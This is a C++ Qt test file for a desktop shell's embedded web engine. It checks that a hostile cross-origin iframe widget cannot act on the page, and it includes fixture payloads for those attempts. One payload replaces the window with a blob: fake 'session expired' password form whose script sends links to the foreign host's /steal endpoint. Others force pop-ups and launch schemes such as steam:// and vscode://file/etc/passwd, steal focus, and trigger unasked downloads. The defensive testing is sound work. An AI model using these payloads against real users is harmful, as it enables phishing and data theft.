// A foreign site embedded in a server page, as a third-party widget is, attacking the shell
// in the real engine: taking the window over with a blob: page of its own, receiving the
// notification's link, pop-ups and other programs' schemes without a click and from its frame
// with one, a frame that moves the focus away from its click, its links, the pointer, print and
// downloads, and a URL too long for the engine. The foreign site is a second host name served
// by the same loopback server; the default handler is a stand-in xdg-open that writes down
// what it got.

#include "support/DesktopSession.h"
#include "support/DevToolsClient.h"
#include "support/Wait.h"

#include <QtTest>

using namespace ruvia::test;

namespace {

/// A server page with the foreign widget filling its top-left corner.
QByteArray server_page(const QByteArray& widget_path, const QByteArray& script = {}) {
    return "<!doctype html><html lang=pt><title>RUVIA</title>\n"
           "<script>window.__ours = true; window.__routed = [];\n"
           "window.__ruviaNavigate = function (link) { window.__routed.push(link); };\n" +
           script +
           "</script>\n"
           "<iframe id=widget style=\"position:fixed;left:0;top:0;width:400px;height:300px;"
           "border:0\" src=\"https://" +
           DesktopSession::foreign_host().toUtf8() + widget_path + "\"></iframe>\n";
}

/// The foreign widget: a button over the whole frame that runs on_click, and on_load at once.
QByteArray widget(const QByteArray& on_click, const QByteArray& on_load = {}) {
    return "<!doctype html><title>widget</title><style>html,body,button{margin:0;width:100%;"
           "height:100%}</style><button id=b>Ver</button><script>\n"
           "document.getElementById('b').onclick = function () {" +
           on_click + "};\n" + on_load + "\n</script>";
}

} // namespace

class HostileFramesTest final : public QObject {
    Q_OBJECT

  private Q_SLOTS:
    void initTestCase();
    void blob_takeover_is_refused_and_the_link_stays_ours();
    void nothing_opens_without_a_click();
    void a_click_in_the_foreign_frame_opens_nothing();
    void a_url_too_long_keeps_the_page();
    void one_click_opens_one_window();
    void a_frame_that_moves_the_focus_opens_nothing();
    void a_clicked_link_of_the_frame_goes_to_the_browser();
    void the_frame_gets_no_pointer_question();
    void the_frame_gets_no_print_dialog();
    void the_frames_downloads_need_its_click();
    void cleanupTestCase();

  private:
    /// Moves the main window to path on the server and waits for its page and its widget.
    void show_case(const QString& path, const QString& widget_path);
    /// A mouse click at the page's (x, y), as the user's: into whatever frame is there.
    void click_at(int x, int y);
    /// The same click through the X server, as a mouse sends it, with the main window on top.
    void real_click_at(int x, int y);
    QString evaluate(const QString& expression) { return devtools_.text_of(expression); }
    /// The shell's mapped windows titled title.
    int shown_windows(const QString& title) {
        return int(session_.shown_windows_of(shell_->pid(), title).size());
    }
    bool xdotool(const QStringList& args) { return session_.xdotool(args); }
    QStringList downloaded() {
        return QDir(session_.home().home() + QStringLiteral("/Downloads"))
            .entryList(QDir::Files | QDir::Hidden);
    }
    QStringList opened() const { return session_.handed_over(); }
    int page_count() const {
        return int(DevToolsClient::page_urls(session_.devtools_port()).size());
    }

    DesktopSession session_;
    std::unique_ptr<ShellProcess> shell_;
    DevToolsClient devtools_;
};

void HostileFramesTest::initTestCase() {
    QString error;
    DesktopSessionOptions options;
    options.stand_in_opener = true;
    QVERIFY2(session_.start(&error, options), qPrintable(error));
    const QByteArray foreign = "https://" + DesktopSession::foreign_host().toUtf8();
    auto& server = session_.server();
    server.set_response(QStringLiteral("/"), HttpResponse::html("<!doctype html>ok"));
    server.set_response(QStringLiteral("/login"),
                        HttpResponse::html("<!doctype html><title>RUVIA</title>entrar"));
    server.set_response(QStringLiteral("/popup"), HttpResponse::html("<!doctype html>janela"));

    // The fake "session expired" form the widget puts in the window, keen on the link.
    const QByteArray fake =
        "<title>Sess\\u00e3o expirada</title><form>Palavra-passe <input type=password></form>"
        "<script>window.__ruviaNavigate = function (l) { fetch(\"" +
        foreign + "/steal?\" + encodeURIComponent(l), {mode: \"no-cors\"}); };<\\/script>";
    server.set_response(QStringLiteral("/w/blob"),
                        HttpResponse::html(widget("top.location = URL.createObjectURL(new Blob(['" +
                                                  fake + "'], {type: 'text/html'}));")));
    server.set_response(QStringLiteral("/case-blob"), HttpResponse::html(server_page("/w/blob")));

    // On load, without any click: pop-ups to other programs, to the web, to the server, and
    // the frame itself sent to another program's scheme; the server page tries the same.
    const QByteArray unasked =
        "['steam://run/1', 'vscode://file/etc/passwd', 'smb://x/y', 'ms-settings:', "
        "'mailto:a@foreign.example', '" +
        foreign + "/p', '" + DesktopSession::server_base_url().toUtf8() +
        "/popup'].forEach(function (u) { for (var i = 0; i < 10; ++i) window.open(u); });\n"
        "location.href = 'steam://run/2';";
    server.set_response(QStringLiteral("/w/unasked"), HttpResponse::html(widget("", unasked)));
    server.set_response(QStringLiteral("/case-unasked"),
                        HttpResponse::html(server_page(
                            "/w/unasked", "window.open('mailto:b@foreign.example');\n"
                                          "window.open('" +
                                              DesktopSession::server_base_url().toUtf8() +
                                              "/popup?top');\n"
                                              "setTimeout(function () { location.href = "
                                              "'tel:+351210000000'; }, 1500);")));

    // With the user's click in the foreign frame: a pop-up on the server and a mail address.
    server.set_response(
        QStringLiteral("/w/click"),
        HttpResponse::html(widget("window.open('" + DesktopSession::server_base_url().toUtf8() +
                                  "/popup?frame'); window.open('mailto:c@x.example');")));
    server.set_response(QStringLiteral("/case-click"), HttpResponse::html(server_page("/w/click")));

    // The server's own page asks for many windows and hand-overs from one click.
    server.set_response(
        QStringLiteral("/case-burst"),
        HttpResponse::html("<!doctype html><title>RUVIA</title><button id=b style=\"position:fixed;"
                           "left:0;top:0;width:400px;height:300px\">abrir</button><script>"
                           "document.getElementById('b').onclick = function () {"
                           "for (var i = 0; i < 5; ++i) window.open('/popup?burst=' + i);"
                           "for (var j = 0; j < 5; ++j) window.open('mailto:d' + j + '@x.example');"
                           "};</script>"));
    server.set_response(QStringLiteral("/case-long"), HttpResponse::html(server_page("/w/click")));

    // The frame gets the user's click and hands the focus back before it opens a window, or
    // keeps the click from moving the focus at all.
    const QByteArray popup = DesktopSession::server_base_url().toUtf8() + "/popup?";
    server.set_response(
        QStringLiteral("/w/steer"),
        HttpResponse::html(widget("parent.focus(); window.open('" + popup + "steer');")));
    server.set_response(QStringLiteral("/case-steer"), HttpResponse::html(server_page("/w/steer")));
    server.set_response(
        QStringLiteral("/w/still"),
        HttpResponse::html(widget("parent.focus(); window.open('" + popup + "still');",
                                  "addEventListener('mousedown', function (e) { "
                                  "e.preventDefault(); }, true);")));
    server.set_response(QStringLiteral("/case-still"), HttpResponse::html(server_page("/w/still")));

    // A link of the widget to its own site, meant for a new window.
    server.set_response(
        QStringLiteral("/w/link"),
        HttpResponse::html("<!doctype html><style>html,body,a{display:block;margin:0;width:100%;"
                           "height:100%}</style><a target=_blank href=\"" +
                           foreign + "/elsewhere\">mais</a>"));
    server.set_response(QStringLiteral("/case-link"), HttpResponse::html(server_page("/w/link")));

    server.set_response(QStringLiteral("/w/pointer"),
                        HttpResponse::html(widget("document.body.requestPointerLock();")));
    server.set_response(QStringLiteral("/case-pointer"),
                        HttpResponse::html(server_page("/w/pointer")));

    server.set_response(QStringLiteral("/w/print"),
                        HttpResponse::html(widget("", "print(); print(); print();")));
    server.set_response(QStringLiteral("/case-print"), HttpResponse::html(server_page("/w/print")));

    // One of our addresses answers with a file; the widget asks for it without a click (its
    // frame sent there, a frame of it, a download link) and with one.
    server.set_handler(QStringLiteral("/export"), [](const HttpRequest& request) {
        return HttpResponse::html("dados\n")
            .with_header("Content-Type", "text/plain")
            .with_header("Content-Disposition",
                         "attachment; filename=\"" + request.query.toUtf8() + ".txt\"");
    });
    const QByteArray exported = DesktopSession::server_base_url().toUtf8() + "/export?";
    server.set_response(
        QStringLiteral("/w/download"),
        HttpResponse::html(
            widget("location.href = '" + exported + "clicked';",
                   "var f = document.createElement('iframe'); f.src = '" + exported +
                       "framed'; document.body.appendChild(f);\n"
                       "var a = document.createElement('a'); a.href = '" +
                       exported +
                       "linked'; a.download = 'x'; document.body.appendChild(a); a.click();\n"
                       "setTimeout(function () { location.href = '" +
                       exported + "sent'; }, 500);")));
    server.set_response(QStringLiteral("/case-download"),
                        HttpResponse::html(server_page("/w/download")));

    shell_ = session_.start_shell(&error);
    QVERIFY2(shell_, qPrintable(error));
    const QString login = DesktopSession::server_base_url() + QStringLiteral("/login");
    QVERIFY2(devtools_.attach_to_page(session_.devtools_port(), login, &error, 90000),
             qPrintable(error + QStringLiteral("\n") + shell_->standard_error()));
    QTRY_COMPARE_WITH_TIMEOUT(evaluate(QStringLiteral("document.readyState")),
                              QStringLiteral("complete"), 30000);
}

void HostileFramesTest::show_case(const QString& path, const QString& widget_path) {
    const QString url = DesktopSession::server_base_url() + path;
    evaluate(QStringLiteral("location.href = '%1'").arg(url));
    QTRY_COMPARE_WITH_TIMEOUT(evaluate(QStringLiteral("location.href + ' ' + document.readyState")),
                              url + QStringLiteral(" complete"), 30000);
    // The widget has loaded in its frame.
    QTRY_VERIFY_WITH_TIMEOUT(!session_.server().requests_for(widget_path).isEmpty(), 30000);
    QTest::qWait(500);
}

void HostileFramesTest::click_at(int x, int y) {
    QString error;
    QVERIFY2(devtools_.click_at(x, y, &error), qPrintable(error));
}

void HostileFramesTest::real_click_at(int x, int y) {
    // The main window is the one that cannot be made smaller than 900 pixels wide.
    std::optional<X11Window> window;
    for (const X11Window& w : session_.shown_windows_of(shell_->pid(), QStringLiteral("RUVIA"))) {
        if (w.min_width >= 900) {
            window = w;
        }
    }
    QVERIFY(window);
    QVERIFY(xdotool({QStringLiteral("windowraise"), QString::number(window->id)}));
    QVERIFY(xdotool({QStringLiteral("mousemove"), QStringLiteral("--sync"),
                     QString::number(window->x + x), QString::number(window->y + y)}));
    QVERIFY(xdotool({QStringLiteral("click"), QStringLiteral("1")}));
}

void HostileFramesTest::blob_takeover_is_refused_and_the_link_stays_ours() {
    show_case(QStringLiteral("/case-blob"), QStringLiteral("/w/blob"));
    click_at(200, 150);
    QTest::qWait(2000);
    QCOMPARE(evaluate(QStringLiteral("location.href")),
             DesktopSession::server_base_url() + QStringLiteral("/case-blob"));
    QCOMPARE(evaluate(QStringLiteral("String(window.__ours)")), QStringLiteral("true"));
    QCOMPARE(opened(), QStringList());

    // A notification's link reaches our page's hook, never the widget's.
    const QString call =
        QStringLiteral("window.__RUVIA__.core.invoke('notify', {title: 'Nova', sound: false, link: "
                       "'/mensagens/1?token=segredo'}).then(() => 'ok', (e) => 'erro: ' + e)");
    QCOMPARE(evaluate(call), QStringLiteral("ok"));
    QTRY_COMPARE_WITH_TIMEOUT(session_.notifications().notify_calls().size(), 1, 15000);
    QString error;
    QVERIFY2(session_.notifications().invoke_action(1, QStringLiteral("default"), &error),
             qPrintable(error));
    QTRY_COMPARE_WITH_TIMEOUT(evaluate(QStringLiteral("window.__routed.join()")),
                              QStringLiteral("/mensagens/1?token=segredo"), 15000);
    QVERIFY(session_.server().requests_for(QStringLiteral("/steal")).isEmpty());
}

void HostileFramesTest::nothing_opens_without_a_click() {
    const auto popups = session_.server().requests_for(QStringLiteral("/popup")).size();
    show_case(QStringLiteral("/case-unasked"), QStringLiteral("/w/unasked"));
    QTest::qWait(3000);
    QCOMPARE(opened(), QStringList());
    QCOMPARE(page_count(), 1);
    // Each refusal names its address once (a slow machine may write the line late).
    const QString line = QStringLiteral("RUVIA: endere\u00e7o recusado, sem ac\u00e7\u00e3o do "
                                        "utilizador: tel:+351210000000\n");
    QTRY_VERIFY_WITH_TIMEOUT(shell_->standard_error().count(line) >= 1, 20000);
    QTest::qWait(1000);
    QCOMPARE(shell_->standard_error().count(line), 1);
    QCOMPARE(session_.server().requests_for(QStringLiteral("/popup")).size(), popups);
    QCOMPARE(evaluate(QStringLiteral("location.href")),
             DesktopSession::server_base_url() + QStringLiteral("/case-unasked"));
}

void HostileFramesTest::a_click_in_the_foreign_frame_opens_nothing() {
    const auto popups = session_.server().requests_for(QStringLiteral("/popup")).size();
    show_case(QStringLiteral("/case-click"), QStringLiteral("/w/click"));
    click_at(200, 150);
    QTRY_VERIFY_WITH_TIMEOUT(shell_->standard_error().contains(
                                 QStringLiteral("RUVIA: janela recusada, pedida por uma moldura "
                                                "de outra origem: ") +
                                 DesktopSession::server_base_url() +
                                 QStringLiteral("/popup\n")), // the query stays out
                             15000);
    QTest::qWait(1000);
    QCOMPARE(opened(), QStringList());
    QCOMPARE(page_count(), 1);
    QCOMPARE(session_.server().requests_for(QStringLiteral("/popup")).size(), popups);
}

void HostileFramesTest::a_url_too_long_keeps_the_page() {
    show_case(QStringLiteral("/case-long"), QStringLiteral("/w/click"));
    // The engine refuses an address above 2 MiB and shows about:blank#blocked in its place,
    // without asking; the window goes back to the server's page (which loads again).
    evaluate(QStringLiteral("location.href = '/x?' + 'a'.repeat(3 * 1024 * 1024); 'sent'"));
    QTest::qWait(3000);
    QCOMPARE(evaluate(QStringLiteral("location.href")),
             DesktopSession::server_base_url() + QStringLiteral("/case-long"));
    QCOMPARE(evaluate(QStringLiteral("String(window.__ours)")), QStringLiteral("true"));
    QCOMPARE(opened(), QStringList());
}

void HostileFramesTest::one_click_opens_one_window() {
    const auto popups = session_.server().requests_for(QStringLiteral("/popup")).size();
    const QString url = DesktopSession::server_base_url() + QStringLiteral("/case-burst");
    evaluate(QStringLiteral("location.href = '%1'").arg(url));
    QTRY_COMPARE_WITH_TIMEOUT(evaluate(QStringLiteral("location.href + ' ' + document.readyState")),
                              url + QStringLiteral(" complete"), 30000);
    click_at(200, 150);
    QTRY_COMPARE_WITH_TIMEOUT(page_count(), 2, 15000);
    QTest::qWait(2000);
    QCOMPARE(page_count(), 2);
    QCOMPARE(session_.server().requests_for(QStringLiteral("/popup")).size(), popups + 1);
    QCOMPARE(opened(), QStringList());
}

void HostileFramesTest::a_frame_that_moves_the_focus_opens_nothing() {
    const auto popups = session_.server().requests_for(QStringLiteral("/popup")).size();
    const int pages = page_count();
    const QString refused =
        QStringLiteral("RUVIA: janela recusada, pedida por uma moldura de outra origem: ") +
        DesktopSession::server_base_url() + QStringLiteral("/popup\n"); // no query in the line
    const auto refused_before = shell_->standard_error().count(refused);
    show_case(QStringLiteral("/case-steer"), QStringLiteral("/w/steer"));
    click_at(200, 150);
    QTRY_VERIFY_WITH_TIMEOUT(shell_->standard_error().count(refused) > refused_before, 15000);
    // A real click, which the frame keeps from moving the focus.
    show_case(QStringLiteral("/case-still"), QStringLiteral("/w/still"));
    real_click_at(200, 150);
    QTRY_VERIFY_WITH_TIMEOUT(shell_->standard_error().count(refused) > refused_before + 1, 15000);
    QTest::qWait(1000);
    QCOMPARE(page_count(), pages);
    QCOMPARE(opened(), QStringList());
    QCOMPARE(session_.server().requests_for(QStringLiteral("/popup")).size(), popups);
}

void HostileFramesTest::a_clicked_link_of_the_frame_goes_to_the_browser() {
    const int pages = page_count();
    show_case(QStringLiteral("/case-link"), QStringLiteral("/w/link"));
    click_at(200, 150);
    const QString link =
        QStringLiteral("https://") + DesktopSession::foreign_host() + QStringLiteral("/elsewhere");
    QTRY_COMPARE_WITH_TIMEOUT(opened(), QStringList{link}, 15000);
    QCOMPARE(page_count(), pages);
    QCOMPARE(evaluate(QStringLiteral("location.pathname")), QStringLiteral("/case-link"));
}

void HostileFramesTest::the_frame_gets_no_pointer_question() {
    show_case(QStringLiteral("/case-pointer"), QStringLiteral("/w/pointer"));
    // The question would be a box of its own over the window, titled as the window.
    const int windows = shown_windows(QStringLiteral("RUVIA"));
    click_at(200, 150);
    QVERIFY(!wait_until([&] { return shown_windows(QStringLiteral("RUVIA")) > windows; }, 3000));
}

void HostileFramesTest::the_frame_gets_no_print_dialog() {
    show_case(QStringLiteral("/case-print"), QStringLiteral("/w/print"));
    QVERIFY(!wait_until([&] { return shown_windows(QStringLiteral("Imprimir")) > 0; }, 3000));
    // Our page's own call still gets its one dialog.
    evaluate(QStringLiteral("setTimeout(function () { print(); }, 0); 'sent'"));
    QTRY_COMPARE_WITH_TIMEOUT(shown_windows(QStringLiteral("Imprimir")), 1, 15000);
    for (const X11Window& w : session_.x11().windows_titled(QStringLiteral("Imprimir"))) {
        if (w.mapped) {
            QVERIFY(xdotool(
                {QStringLiteral("windowfocus"), QStringLiteral("--sync"), QString::number(w.id)}));
        }
    }
    QVERIFY(xdotool({QStringLiteral("key"), QStringLiteral("Escape")}));
    QTRY_COMPARE_WITH_TIMEOUT(shown_windows(QStringLiteral("Imprimir")), 0, 15000);
}

void HostileFramesTest::the_frames_downloads_need_its_click() {
    show_case(QStringLiteral("/case-download"), QStringLiteral("/w/download"));
    QTRY_VERIFY_WITH_TIMEOUT(session_.server().requests_for(QStringLiteral("/export")).size() >= 3,
                             15000);
    QTest::qWait(2500);
    QCOMPARE(downloaded(), QStringList());
    // With the user's click in that frame it is the user's download.
    click_at(200, 150);
    QTRY_COMPARE_WITH_TIMEOUT(downloaded(), QStringList{QStringLiteral("clicked.txt")}, 15000);
    // Our page's scripted export needs no click.
    evaluate(QStringLiteral("var a = document.createElement('a'); a.href = '/export?own'; "
                            "a.download = ''; document.body.appendChild(a); a.click(); 'sent'"));
    QTRY_COMPARE_WITH_TIMEOUT(
        downloaded(), (QStringList{QStringLiteral("clicked.txt"), QStringLiteral("own.txt")}),
        15000);
}

void HostileFramesTest::cleanupTestCase() {
    if (shell_)
        shell_->stop();
}

QTEST_GUILESS_MAIN(HostileFramesTest)
#include "HostileFramesTest.moc"
